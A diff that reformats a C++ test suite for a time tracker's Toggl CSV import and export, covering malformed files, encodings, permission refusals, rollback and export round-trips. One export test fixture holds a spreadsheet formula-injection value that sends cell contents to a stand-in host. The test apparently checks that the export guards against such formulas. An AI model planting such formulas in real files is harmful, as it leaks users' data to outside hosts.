@@ -54,8 +54,8 @@ class TogglImportTest : public ExchangeTest {
 
   // Rows of every table an import writes to.
   std::vector<std::int64_t> written() {
-    return {count("time_entries"), count("time_entry_tags"), count("clients"), count("projects"), count("tags"),
-            count("sync_queue")};
+    return {count("time_entries"), count("time_entry_tags"), count("clients"), count("projects"),
+            count("tags"),         count("sync_queue")};
   }
 
   void SetUp() override {
@@ -164,7 +164,8 @@ TEST_F(TogglImportTest, ImportsRealFormatFiles) {
         "ISO | - | 2024-03-15T08:00:00+00:00 | 2024-03-15T09:30:00+00:00 | 0 | - | - | - | case-5"}},
       {"a cut-off quoted last line is skipped, not refused; NUL characters are dropped and counted",
        "UTC",
-       std::string(kTogglHeader) + "\r\n"
+       std::string(kTogglHeader) +
+           "\r\n"
            "\"\",\"\",\"\",\"\",\"Ta\0sk\",\"No\0tes\0\",\"No\",\"2024-03-14\",\"09:00:00\",\"\",\"\",\"00:10:00\",\"\"\r\n"s
            "\"\",\"\",\"\",\"\",\"Late\",\"\",\"No\",\"2024-03-15\",\"09:0",
        R"({"imported":1,"skipped":1,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
@@ -195,13 +196,14 @@ TEST_F(TogglImportTest, FindsOrCreatesEachReferenceOnce) {
   // within the import the Unicode-folded cache makes "ÄRGER" the same client.
   EXPECT_EQ(import(kUser, csv),
             R"({"imported":5,"skipped":0,"mapped":0,"clients_created":1,"projects_created":3,"tags_created":2})");
-  EXPECT_EQ(entry_lines(kUser), (std::vector<std::string>{
-                                    "One | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | acme | Site | a, b | user-a",
-                                    "Two | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | acme | Site | b | user-a",
-                                    "Three | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | Ärger | Site | - | user-a",
-                                    "Four | - | 2025-03-10T12:00:00+00:00 | 2025-03-10T12:30:00+00:00 | 0 | Ärger | Site | - | user-a",
-                                    "Five | - | 2025-03-10T13:00:00+00:00 | 2025-03-10T13:30:00+00:00 | 0 | - | Site | - | user-a",
-                                }));
+  EXPECT_EQ(entry_lines(kUser),
+            (std::vector<std::string>{
+                "One | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | acme | Site | a, b | user-a",
+                "Two | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | acme | Site | b | user-a",
+                "Three | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | Ärger | Site | - | user-a",
+                "Four | - | 2025-03-10T12:00:00+00:00 | 2025-03-10T12:30:00+00:00 | 0 | Ärger | Site | - | user-a",
+                "Five | - | 2025-03-10T13:00:00+00:00 | 2025-03-10T13:30:00+00:00 | 0 | - | Site | - | user-a",
+            }));
 }
 
 TEST_F(TogglImportTest, ProgressComesFirstEveryFiftyRowsAndLast) {
@@ -253,13 +255,14 @@ TEST_F(TogglImportTest, MapsPeopleToTheUserAndTheWorkspaceMembers) {
   EXPECT_EQ(import(kUser, csv, mapping),
             R"({"imported":5,"skipped":1,"mapped":4,"clients_created":0,"projects_created":0,"tags_created":0,)"
             R"("skip_reasons":[{"reason":"mapped_to_skip","rows":1,"lines":[5]}]})");
-  EXPECT_EQ(entry_lines(kUser), (std::vector<std::string>{
-                                    "Mine | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | - | - | - | user-a",
-                                    "His | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | - | - | - | member-1",
-                                    "Also his | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | - | - | - | member-1",
-                                    "Unmapped | - | 2025-03-10T13:00:00+00:00 | 2025-03-10T13:30:00+00:00 | 0 | - | - | - | user-a",
-                                    "Watched | - | 2025-03-10T14:00:00+00:00 | 2025-03-10T14:30:00+00:00 | 0 | - | - | - | watcher",
-                                }));
+  EXPECT_EQ(entry_lines(kUser),
+            (std::vector<std::string>{
+                "Mine | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | - | - | - | user-a",
+                "His | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | - | - | - | member-1",
+                "Also his | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | - | - | - | member-1",
+                "Unmapped | - | 2025-03-10T13:00:00+00:00 | 2025-03-10T13:30:00+00:00 | 0 | - | - | - | user-a",
+                "Watched | - | 2025-03-10T14:00:00+00:00 | 2025-03-10T14:30:00+00:00 | 0 | - | - | - | watcher",
+            }));
   auto db = state_->db.lock();
   EXPECT_EQ(store::query_one_integer(*db, "SELECT COUNT(*) FROM time_entries WHERE workspace_id = 'team'").value(), 5);
 }
@@ -278,37 +281,56 @@ TEST_F(TogglImportTest, RefusesBeforeWritingAnything) {
     ImportMapping mapping;
     std::string error;
   } cases[] = {
-      {"a removed member as target", good, {{"bob", "gone"}},
+      {"a removed member as target",
+       good,
+       {{"bob", "gone"}},
        "The user mapping names gone, who is neither you nor a member of this workspace. Open the import again and "
        "choose from the current members."},
-      {"someone of no workspace as target", good, {{"bob", "stranger"}, {"x", "member-1"}},
+      {"someone of no workspace as target",
+       good,
+       {{"bob", "stranger"}, {"x", "member-1"}},
        "The user mapping names stranger, who is neither you nor a member of this workspace. Open the import again "
        "and choose from the current members."},
-      {"no such file", dir_ / "missing.csv", {},
+      {"no such file",
+       dir_ / "missing.csv",
+       {},
        "Could not open the file " + (dir_ / "missing.csv").string() + ". The file or folder was not found."},
       {"a folder", dir_, {}, "Could not read the file: The path names a folder, not a file. Choose a file name."},
-      {"larger than an import can hold", huge, {},
+      {"larger than an import can hold",
+       huge,
+       {},
        "The file is larger than 256 MB, more than one import can hold. Split it into smaller files and import them "
        "one by one."},
-      {"Windows-1251 text", file("cp1251.csv", std::string(kTogglHeader) + "\n,,,,\xC7\xE0\xE4\xE0\xF7\xE0,,No,"
-                                                                             "2025-03-10,09:00,,,,\n"),
-       {}, "Line 2 of the file is not UTF-8 text. Save the CSV in UTF-8 encoding and import it again."},
-      {"a bad record after good ones", file("late.csv", good_rows + ",,,,Late,,No,2025-03-11,09:00,,,,\"x\"y\n"), {},
+      {"Windows-1251 text",
+       file("cp1251.csv", std::string(kTogglHeader) + "\n,,,,\xC7\xE0\xE4\xE0\xF7\xE0,,No,"
+                                                      "2025-03-10,09:00,,,,\n"),
+       {},
+       "Line 2 of the file is not UTF-8 text. Save the CSV in UTF-8 encoding and import it again."},
+      {"a bad record after good ones",
+       file("late.csv", good_rows + ",,,,Late,,No,2025-03-11,09:00,,,,\"x\"y\n"),
+       {},
        "Line 3 of the file has text after a closing quote; only a comma or the end of the line may follow it."},
-      {"no header it knows", file("notes.csv", "Date,Hours,Comment\n2025-03-10,2,Work\n"), {},
+      {"no header it knows",
+       file("notes.csv", "Date,Hours,Comment\n2025-03-10,2,Work\n"),
+       {},
        "required CSV columns not found: Client, Project, Task, Description, Start date, Start time. The file's "
        "header has: Date, Hours, Comment"},
-      {"the Description column missing", file("nodesc.csv", "Client,Project,Task,Start date,Start time\n"), {},
+      {"the Description column missing",
+       file("nodesc.csv", "Client,Project,Task,Start date,Start time\n"),
+       {},
        "required CSV columns not found: Description. The file's header has: Client, Project, Task, Start date, Start "
        "time"},
       {"semicolons between the cells",
-       file("semicolons.csv", "User;Client;Project;Task;Description;Start date;Start time\n"
-                              "Anna;Acme;Site;Work;;2025-03-10;09:00\n"),
+       file("semicolons.csv",
+            "User;Client;Project;Task;Description;Start date;Start time\n"
+            "Anna;Acme;Site;Work;;2025-03-10;09:00\n"),
        {},
        "required CSV columns not found: Client, Project, Task, Description, Start date, Start time. The file "
        "separates its cells with “;”; save it with commas as the separator and import it again. The file's header "
        "has: User;Client;Project;Task;Description;Start date;Start time"},
-      {"an empty file", file("empty.csv", ""), {},
+      {"an empty file",
+       file("empty.csv", ""),
+       {},
        "The file is empty: it has no header row with column names, so nothing was imported."},
   };
   for (const Case& c : cases) {
@@ -318,12 +340,15 @@ TEST_F(TogglImportTest, RefusesBeforeWritingAnything) {
   }
 
   sql("UPDATE workspaces SET role = 'observer' WHERE workspace_id = 'team'");
-  EXPECT_EQ(import(kUser, good), std::unexpected(std::string("An observer cannot import entries into this workspace.")));
+  EXPECT_EQ(import(kUser, good),
+            std::unexpected(std::string("An observer cannot import entries into this workspace.")));
   state::set_message_language(state::Language::russian);
   EXPECT_EQ(import(kUser, good),
             std::unexpected(std::string("Наблюдатель не может импортировать записи в это пространство.")));
   sql("UPDATE workspaces SET role = 'member' WHERE workspace_id = 'team'");
-  EXPECT_EQ(import(kUser, dir_ / "missing.csv"), std::unexpected("Не удалось открыть файл " + (dir_ / "missing.csv").string() + ". Файл или папка не найдены."));
+  EXPECT_EQ(
+      import(kUser, dir_ / "missing.csv"),
+      std::unexpected("Не удалось открыть файл " + (dir_ / "missing.csv").string() + ". Файл или папка не найдены."));
   EXPECT_EQ(written(), (std::vector<std::int64_t>(6, 0)));
   EXPECT_TRUE(progress_.empty());
 
@@ -335,9 +360,9 @@ TEST_F(TogglImportTest, AStoreFailureHalfWayLeavesNothing) {
   std::string csv = std::string(kTogglHeader) + "\n";
   for (int i = 1; i <= 120; ++i) {
     const std::string minute = (i % 60 < 10 ? "0" : "") + std::to_string(i % 60);
-    csv += "Anna,,Client " + std::to_string(i % 7) + ",Project " + std::to_string(i % 5) + ",Row " +
-           std::to_string(i) + ",,No,2025-03-1" + std::to_string(i / 60) + ",09:" + minute + ",,,00:01:00,\"tag " +
-           std::to_string(i % 3) + ", shared\"\n";
+    csv += "Anna,,Client " + std::to_string(i % 7) + ",Project " + std::to_string(i % 5) + ",Row " + std::to_string(i) +
+           ",,No,2025-03-1" + std::to_string(i / 60) + ",09:" + minute + ",,,00:01:00,\"tag " + std::to_string(i % 3) +
+           ", shared\"\n";
   }
   // A real store error on the 70th row's insert, after clients, projects, tags and 69 entries were written.
   sql("CREATE TRIGGER fail_row_70 BEFORE INSERT ON time_entries WHEN NEW.task = 'Row 70' BEGIN SELECT "
@@ -371,24 +396,53 @@ TEST_F(TogglImportTest, OwnExportRoundTrips) {
   add_tag("t1", "design");
   add_tag("t2", "срочно");
   add_tag("t3", "review");
-  add_entry({.id = "e1", .start = "2025-03-03T08:00:00Z", .end = "2025-03-03T09:30:00Z", .task = "Landing page",
-             .project = "p1", .client = "c1", .tags = {"t1", "t3"}, .billable = true,
+  add_entry({.id = "e1",
+             .start = "2025-03-03T08:00:00Z",
+             .end = "2025-03-03T09:30:00Z",
+             .task = "Landing page",
+             .project = "p1",
+             .client = "c1",
+             .tags = {"t1", "t3"},
+             .billable = true,
              .description = "Say \"hi\", then\nleave"});
-  add_entry({.id = "e2", .start = "2025-03-04T22:30:00Z", .end = "2025-03-05T01:15:00Z", .task = "Night deploy",
-             .project = "p2", .tags = {"t2"}});
-  add_entry({.id = "e3", .start = "2025-03-30T00:30:00Z", .end = "2025-03-30T02:00:00Z", .task = "Across the change",
-             .project = "p3", .client = "c2", .description = "Вёрстка, правки"});
-  add_entry({.id = "e4", .start = "2025-06-10T12:00:00Z", .end = "2025-06-10T12:00:00Z", .task = "Zero length",
-             .client = "c1", .billable = true});
-  add_entry({.id = "e5", .start = "2025-07-01T07:00:00Z", .end = "2025-07-02T08:03:04Z", .task = "Задача на сутки",
+  add_entry({.id = "e2",
+             .start = "2025-03-04T22:30:00Z",
+             .end = "2025-03-05T01:15:00Z",
+             .task = "Night deploy",
+             .project = "p2",
+             .tags = {"t2"}});
+  add_entry({.id = "e3",
+             .start = "2025-03-30T00:30:00Z",
+             .end = "2025-03-30T02:00:00Z",
+             .task = "Across the change",
+             .project = "p3",
+             .client = "c2",
+             .description = "Вёрстка, правки"});
+  add_entry({.id = "e4",
+             .start = "2025-06-10T12:00:00Z",
+             .end = "2025-06-10T12:00:00Z",
+             .task = "Zero length",
+             .client = "c1",
+             .billable = true});
+  add_entry({.id = "e5",
+             .start = "2025-07-01T07:00:00Z",
+             .end = "2025-07-02T08:03:04Z",
+             .task = "Задача на сутки",
              .tags = {"t1", "t2", "t3"}});
   // Texts a spreadsheet would run as formulas, and one that already looks guarded.
   add_client("c3", "@Corp");
   add_tag("t4", "+1");
-  add_entry({.id = "e6", .start = "2025-08-01T07:00:00Z", .end = "2025-08-01T08:00:00Z",
-             .task = "=HYPERLINK(\"http://x.test/?\"&A1)", .client = "c3", .tags = {"t4"},
+  add_entry({.id = "e6",
+             .start = "2025-08-01T07:00:00Z",
+             .end = "2025-08-01T08:00:00Z",
+             .task = "=HYPERLINK(\"http://x.test/?\"&A1)",
+             .client = "c3",
+             .tags = {"t4"},
              .description = "-5 min"});
-  add_entry({.id = "e7", .start = "2025-08-02T07:00:00Z", .end = "2025-08-02T08:00:00Z", .task = "'=already",
+  add_entry({.id = "e7",
+             .start = "2025-08-02T07:00:00Z",
+             .end = "2025-08-02T08:00:00Z",
+             .task = "'=already",
              .description = "\tindented"});
 
   const fs::path exported = dir_ / "export.csv";
@@ -413,12 +467,13 @@ TEST_F(TogglImportTest, OwnExportRoundTrips) {
   // Every reference under the same name, projects under the same client.
   auto references = [&](const std::string& user) {
     auto db = state_->db.lock();
-    auto rows = store::query_rows(*db,
-                             "SELECT 'client ' || name FROM clients WHERE user_id = ?1 UNION ALL SELECT 'tag ' || name "
-                             "FROM tags WHERE user_id = ?1 UNION ALL SELECT 'project ' || p.name || ' of ' || "
-                             "COALESCE(c.name, '-') FROM projects p LEFT JOIN clients c ON c.id = p.client_id WHERE "
-                             "p.user_id = ?1 ORDER BY 1",
-                             store::read_text0, user);
+    auto rows =
+        store::query_rows(*db,
+                          "SELECT 'client ' || name FROM clients WHERE user_id = ?1 UNION ALL SELECT 'tag ' || name "
+                          "FROM tags WHERE user_id = ?1 UNION ALL SELECT 'project ' || p.name || ' of ' || "
+                          "COALESCE(c.name, '-') FROM projects p LEFT JOIN clients c ON c.id = p.client_id WHERE "
+                          "p.user_id = ?1 ORDER BY 1",
+                          store::read_text0, user);
     if (!rows) ADD_FAILURE() << rows.error().text();
     return rows.value_or(std::vector<std::string>{});
   };
@@ -462,8 +517,11 @@ TEST_F(TogglImportTest, OwnExportRoundTripsOverEveryClockChangeOf2026) {
         const records::Instant start = change + minutes(20 * k);
         const seconds duration = k == -2 ? seconds(hours(3)) : seconds(minutes(50));
         const std::string task = "Entry " + std::to_string(10 + n++);
-        add_entry({.id = owner + " " + task, .start = records::timestamp_text(start),
-                   .end = records::timestamp_text(start + duration), .task = task, .user = owner});
+        add_entry({.id = owner + " " + task,
+                   .start = records::timestamp_text(start),
+                   .end = records::timestamp_text(start + duration),
+                   .task = task,
+                   .user = owner});
         const bool second_pass = local(start - hours(1)) == local(start);
         expected.push_back({task, second_pass ? start - hours(1) : start, duration});
       }
@@ -524,8 +582,10 @@ TEST_F(TogglImportTest, CommandsThroughTheDispatcher) {
     json::Value mapping;
     std::string error;
   } refused[] = {
-      {"a list", json::Value::array(), "invalid args `mapping` for command `import_toggl_csv`: invalid type: sequence, expected a map"},
-      {"a number as target", {{"bob", 5}},
+      {"a list", json::Value::array(),
+       "invalid args `mapping` for command `import_toggl_csv`: invalid type: sequence, expected a map"},
+      {"a number as target",
+       {{"bob", 5}},
        "invalid args `mapping` for command `import_toggl_csv`: invalid type: integer `5`, expected a string"},
   };
   for (const Case& c : refused) {
@@ -534,7 +594,8 @@ TEST_F(TogglImportTest, CommandsThroughTheDispatcher) {
     EXPECT_EQ(commands::dispatch(*state_, "import_toggl_csv", import_args), std::unexpected(c.error));
   }
   EXPECT_EQ(commands::dispatch(*state_, "import_csv_users", {{"path", (dir_ / "none.csv").string()}}),
-            std::unexpected("Could not open the file " + (dir_ / "none.csv").string() + ". The file or folder was not found."));
+            std::unexpected("Could not open the file " + (dir_ / "none.csv").string() +
+                            ". The file or folder was not found."));
 }
 
 TEST_F(TogglImportTest, ListsThePeopleOfAFile) {
@@ -543,14 +604,17 @@ TEST_F(TogglImportTest, ListsThePeopleOfAFile) {
     std::string csv;
     std::vector<std::string> users;  // key | user | email | count
   } cases[] = {
-      {"a User column only: one per lower-cased name", "Task,User\na,Иван\nb,ИВАН\nc, Bob \n",
+      {"a User column only: one per lower-cased name",
+       "Task,User\na,Иван\nb,ИВАН\nc, Bob \n",
        {"иван | Иван |  | 2", "bob | Bob |  | 1"}},
       {"e-mails that differ in case or spaces share one; the first row's texts stay",
        "User,Email\nAnn,Ann@X.org\nAnnie, ann@x.org \n",
        {"ann@x.org | Ann | Ann@X.org | 2"}},
-      {"an e-mail row and a name-only row of one person are two", "User,Email\nAnn,ann@x.org\nAnn,\n",
+      {"an e-mail row and a name-only row of one person are two",
+       "User,Email\nAnn,ann@x.org\nAnn,\n",
        {"ann@x.org | Ann | ann@x.org | 1", "ann | Ann |  | 1"}},
-      {"rows without user and e-mail count nowhere; short rows read as empty", "Task,User,Email\na,,\nb\nc,Bo\n",
+      {"rows without user and e-mail count nowhere; short rows read as empty",
+       "Task,User,Email\na,,\nb\nc,Bo\n",
        {"bo | Bo |  | 1"}},
       {"neither column", "Task,Client\na,b\n", {}},
       {"only the header row", "\xEF\xBB\xBFUser,Email\r\n", {}},
@@ -572,7 +636,10 @@ TEST_F(TogglImportTest, ListsThePeopleOfAFile) {
 }
 
 TEST(ImportRules, ColumnsUserKeysAndBillable) {
-  const std::vector<std::string> header = {"\xEF\xBB\xBF" "x", " client ", "TASK", "Start Date", "Task"};
+  const std::vector<std::string> header = {
+      "\xEF\xBB\xBF"
+      "x",
+      " client ", "TASK", "Start Date", "Task"};
   EXPECT_EQ(find_csv_column(header, "Client"), 1u);
   EXPECT_EQ(find_csv_column(header, "Task"), 2u);
   EXPECT_EQ(find_csv_column(header, "Start date"), 3u);
